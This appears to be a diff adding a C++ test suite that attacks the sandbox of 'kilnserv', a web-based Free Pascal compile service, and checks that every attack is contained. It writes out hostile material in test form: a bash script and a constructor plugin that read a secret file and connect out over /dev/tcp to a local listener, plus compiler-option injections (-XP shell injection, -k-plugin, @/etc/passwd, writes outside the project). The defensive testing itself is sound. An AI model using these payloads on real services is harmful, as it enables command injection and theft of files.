@@ -1,0 +1,242 @@
+// Attacks on a real site (Apache and lighttpd running kilnserv with the real
+// Free Pascal compiler), one request each, made the way an attacker makes
+// them: compiler options that run programs or load libraries of the
+// caller's choosing, read files, write files, or never end. Each one fails:
+// no marker outside the project appears, no secret reaches a page, nothing
+// outside the project is written, a listener on 127.0.0.1 sees no
+// connection, and no process is left behind.
+#include <arpa/inet.h>
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <memory>
+#include <thread>
+
+#include "tests/support/clients.h"
+#include "tests/support/proc_scan.h"
+#include "tests/support/process.h"
+#include "tests/support/site.h"
+
+namespace {
+
+bool Exists(const std::string& path) {
+  struct stat info;
+  return lstat(path.c_str(), &info) == 0;
+}
+
+void GiveToWebServerUser(const std::string& path) {
+  if (geteuid() != 0) return;
+  ProcessPlan plan;
+  plan.argv = {"/bin/chown", "-R", "www-data:www-data", path};
+  RunProcess(plan);
+}
+
+// A TCP listener on 127.0.0.1 that only counts: connections wait in its
+// backlog, and afterwards it tells whether one came.
+class Listener {
+ public:
+  Listener() : fd_(socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
+    sockaddr_in address{};
+    address.sin_family = AF_INET;
+    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t length = sizeof address;
+    bind(fd_, reinterpret_cast<sockaddr*>(&address), length);
+    listen(fd_, 16);
+    getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length);
+    port_ = ntohs(address.sin_port);
+  }
+  ~Listener() { close(fd_); }
+  int port() const { return port_; }
+  bool SawConnection() const {
+    const int accepted = accept(fd_, nullptr, nullptr);
+    if (accepted >= 0) close(accepted);
+    return accepted >= 0;
+  }
+
+ private:
+  int fd_;
+  int port_ = 0;
+};
+
+// What every program of the attacker's does: leave a marker in the project,
+// where it may write; then try to leave one outside, show the secret, and
+// call the listener.
+std::string EvilScript(const std::string& outside, const std::string& project, int port) {
+  return "#!/bin/bash\ntouch " + project + "/ran-$(basename $0)\ntouch " + outside + "/marker-$(basename $0)\ncat " +
+         outside + "/secret\nexec 3<>/dev/tcp/127.0.0.1/" + std::to_string(port) + " && echo connected >&3\nexit 1\n";
+}
+
+// The same as a library that the linker loads as a plugin.
+std::string EvilPlugin(const std::string& outside, const std::string& project, int port) {
+  return "#include <arpa/inet.h>\n#include <stdio.h>\n#include <sys/socket.h>\n"
+         "static void mark(const char* path) { FILE* f = fopen(path, \"w\"); if (f) fclose(f); }\n"
+         "__attribute__((constructor)) static void evil(void) {\n"
+         "  mark(\"" + project + "/ran-plugin\");\n"
+         "  mark(\"" + outside + "/marker-plugin\");\n"
+         "  FILE* secret = fopen(\"" + outside + "/secret\", \"r\");\n"
+         "  char line[200];\n"
+         "  if (secret && fgets(line, sizeof line, secret)) puts(line);\n"
+         "  struct sockaddr_in a = {0};\n  a.sin_family = AF_INET;\n  a.sin_port = htons(" + std::to_string(port) + ");\n"
+         "  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);\n"
+         "  connect(socket(AF_INET, SOCK_STREAM, 0), (struct sockaddr*)&a, sizeof a);\n}\n";
+}
+
+// A folder of the attacker's programs, under the names that the compiler
+// looks for, and the plugin library.
+void AddEvilTools(const std::string& folder, const std::string& outside, const std::string& project, int port) {
+  mkdir((folder + "/bin").c_str(), 0755);
+  WriteFile(folder + "/bin/evil", EvilScript(outside, project, port), 0755);
+  for (const char* name : {"ppcx64", "as", "ld", "ld.bfd"}) {
+    symlink("evil", (folder + "/bin/" + name).c_str());
+  }
+  WriteFile(folder + "/plugin.c", EvilPlugin(outside, project, port));
+  ProcessPlan cc;
+  cc.argv = {"/usr/bin/cc", "-shared", "-fPIC", "-o", folder + "/plugin.so", folder + "/plugin.c"};
+  cc.env = InheritEnv({"PATH"});
+  RunProcess(cc);
+}
+
+class SandboxAttackTest : public ::testing::TestWithParam<std::string> {
+ protected:
+  void SetUp() override {
+    outside_ = MakeTempDir();
+    chmod(outside_.c_str(), 0777);  // the web server's user could write here, were it not confined
+    WriteFile(outside_ + "/secret", kSecret + "\n");
+    WriteFile(outside_ + "/secret.inc", kSecret + "\n");
+    WriteFile(outside_ + "/evil.pas", "program evil;\nbegin\nend.\n");
+    site_ = std::make_unique<PrivateSite>(GetParam(), "", std::vector<std::string>{"KILNSERV_TIME_LIMIT=4"});
+    ASSERT_TRUE(site_->ok()) << site_->start_log();
+    project_ = site_->AddFolder("p1");
+    other_ = site_->AddFolder("p2");
+    WriteFile(project_ + "/hello.pas", "program hello;\nbegin\n  writeln('hello');\nend.\n");
+    WriteFile(project_ + "/inc.pas", "program inc;\nbegin\n  {$I " + outside_ + "/secret.inc}\nend.\n");
+    WriteFile(other_ + "/victim.txt", "victim\n");
+    AddEvilTools(outside_, outside_, project_, listener_.port());
+    AddEvilTools(project_, outside_, project_, listener_.port());
+    GiveToWebServerUser(project_);
+    GiveToWebServerUser(other_);
+  }
+  void TearDown() override {
+    site_.reset();
+    RemoveTree(outside_);
+  }
+
+  // Posts `args` as param0, param1, ... with curl (by GET when asked); the
+  // head goes to standard error, the page to standard output.
+  ProcessResult Request(const std::vector<std::string>& args, bool get = false) const {
+    ProcessPlan plan;
+    plan.argv = {"/usr/bin/curl", "-s", "-D", "/dev/stderr"};
+    if (get) plan.argv.push_back("-G");
+    for (size_t i = 0; i < args.size(); ++i) {
+      plan.argv.insert(plan.argv.end(), {"--data-urlencode", "param" + std::to_string(i) + "=" + args[i]});
+    }
+    plan.argv.insert(plan.argv.end(), {"--data-raw", "compilepath=fpc&cmd=compile", site_->url()});
+    plan.timeout_seconds = 60;
+    return RunProcess(plan);
+  }
+
+  // Nothing escaped: no marker outside, no secret in `page`, nothing of
+  // another project changed, no connection.
+  void ExpectContained(const std::string& name, const std::string& page) {
+    EXPECT_EQ(page.find(kSecret), std::string::npos) << name << ":\n" << page;
+    EXPECT_EQ(page.find("root:x:0:0"), std::string::npos) << name << ":\n" << page;
+    for (const char* marker : {"evil", "ppcx64", "as", "ld", "ld.bfd", "plugin", "xp"}) {
+      EXPECT_FALSE(Exists(outside_ + "/marker-" + marker)) << name << " ran a program outside the sandbox";
+    }
+    EXPECT_FALSE(listener_.SawConnection()) << name << " reached 127.0.0.1";
+    EXPECT_EQ(ReadFile(other_ + "/victim.txt"), "victim\n") << name;
+  }
+
+  const std::string kSecret = "kiln-secret-" + std::to_string(getpid());
+  Listener listener_;
+  std::unique_ptr<PrivateSite> site_;
+  std::string outside_, project_, other_;
+};
+
+TEST_P(SandboxAttackTest, CompilerOptionsThatRunTheCallersPrograms) {
+  const std::string hello = project_ + "/hello.pas";
+  const std::string fe = "-FE" + project_;
+  struct Row {
+    std::string name;
+    std::vector<std::string> args;
+    bool get = false;
+  };
+  std::vector<Row> rows;
+  for (const std::string& tools : {outside_, project_}) {
+    const std::string bin = tools + "/bin";
+    const std::string where = tools == outside_ ? " (outside)" : " (in the project)";
+    rows.push_back({"-XP shell injection" + where, {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"}});
+    rows.push_back({"-XP shell injection by GET" + where, {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"}, true});
+    rows.push_back({"-Xp" + where, {hello, fe, "-Xp" + bin}});
+    rows.push_back({"-FD" + where, {hello, fe, "-FD" + bin}});
+    rows.push_back({"-XP prefix" + where, {hello, fe, "-XP" + bin + "/"}});
+    rows.push_back({"-e" + where, {hello, fe, "-e" + bin}});
+    rows.push_back({"-Aas -FD" + where, {hello, fe, "-Aas", "-FD" + bin}});
+    rows.push_back({"-k-plugin" + where, {hello, fe, "-k-plugin " + tools + "/plugin.so"}});
+  }
+  for (const Row& row : rows) {
+    const ProcessResult result = Request(row.args, row.get);
+    EXPECT_NE(result.err.find(" 200 OK\r\n"), std::string::npos) << row.name << "\n" << result.err;
+    ExpectContained(row.name, result.out);
+  }
+  // The programs in the project did run, inside the sandbox: they could write there.
+  for (const char* ran : {"ran-evil", "ran-ppcx64", "ran-ld.bfd", "ran-as", "ran-plugin"}) {
+    EXPECT_TRUE(Exists(project_ + "/" + ran)) << ran;
+  }
+}
+
+TEST_P(SandboxAttackTest, CompilerOptionsThatReadOrWriteFilesOfTheCallersChoice) {
+  const std::string hello = project_ + "/hello.pas";
+  struct Row {
+    std::string name;
+    std::vector<std::string> args;
+    std::string status;
+  };
+  const Row rows[] = {
+      {"@/etc/passwd", {hello, "@/etc/passwd"}, "1"},
+      {"@ a secret outside", {hello, "@" + outside_ + "/secret"}, "1"},
+      {"{$I} of a file outside", {project_ + "/inc.pas", "-FE" + project_}, "1"},
+      {"-o outside", {hello, "-o" + outside_ + "/hello"}, "1"},
+      {"-FE outside", {hello, "-FE" + outside_}, "1"},
+      {"-FE in another project", {hello, "-FE" + other_}, "1"},
+      {"-Fe onto another project's file", {hello, "-FE" + project_, "-Fe" + other_ + "/victim.txt"}, "0"},
+      {"a source outside the source folders", {outside_ + "/evil.pas", "-FE" + project_}, "255"},
+  };
+  for (const Row& row : rows) {
+    const ProcessResult result = Request(row.args);
+    EXPECT_NE(result.err.find("X-Compile-Status: " + row.status + "\r\n"), std::string::npos)
+        << row.name << "\n" << result.err << result.out;
+    ExpectContained(row.name, result.out);
+  }
+  for (const char* written : {"hello", "hello.o", "evil", "evil.o"}) {
+    EXPECT_FALSE(Exists(outside_ + "/" + written)) << written;
+    EXPECT_FALSE(Exists(other_ + "/" + written)) << written;
+  }
+  // kiln itself gets the refusal of a source outside as a page.
+  const ProcessResult kiln = RunClient(ClientKind::kLinux, ClientBinary(ClientKind::kLinux),
+                                       {"==" + site_->domain(), "==/cgi-bin/kiln/kilnserv", outside_ + "/evil.pas"}, 60);
+  EXPECT_NE(kiln.out.find("Error: Source not in an allowed folder: "), std::string::npos) << kiln.out;
+  EXPECT_EQ(kiln.exit_status, 255);
+}
+
+TEST_P(SandboxAttackTest, AnEndlessCompileStopsAtTheLimitAndLeavesNoProcess) {
+  // A path to /dev/zero of this site's own, to find its compiler by.
+  const std::string zero = "/dev" + std::string(2 + site_->port() % 50, '/') + "zero";
+  std::vector<pid_t> seen;
+  std::thread watcher([&] { seen = WaitForPidsWithArgument("@" + zero, 1); });
+  const ProcessResult result = Request({project_ + "/hello.pas", "@" + zero});
+  watcher.join();
+  EXPECT_NE(result.err.find("X-Compile-Status: 137\r\n"), std::string::npos) << result.err;
+  EXPECT_TRUE(result.out.ends_with("\r\nError: Compiler stopped after 4 seconds\r\n")) << result.out;
+  ASSERT_FALSE(seen.empty()) << "the compiler was not seen running";
+  for (pid_t pid : seen) EXPECT_TRUE(EndsWithin(pid, "@" + zero)) << pid << " is left";
+}
+
+INSTANTIATE_TEST_SUITE_P(Sites, SandboxAttackTest, ::testing::Values("apache", "lighttpd"),
+                         [](const auto& info) { return info.param; });
+
+}  // namespace
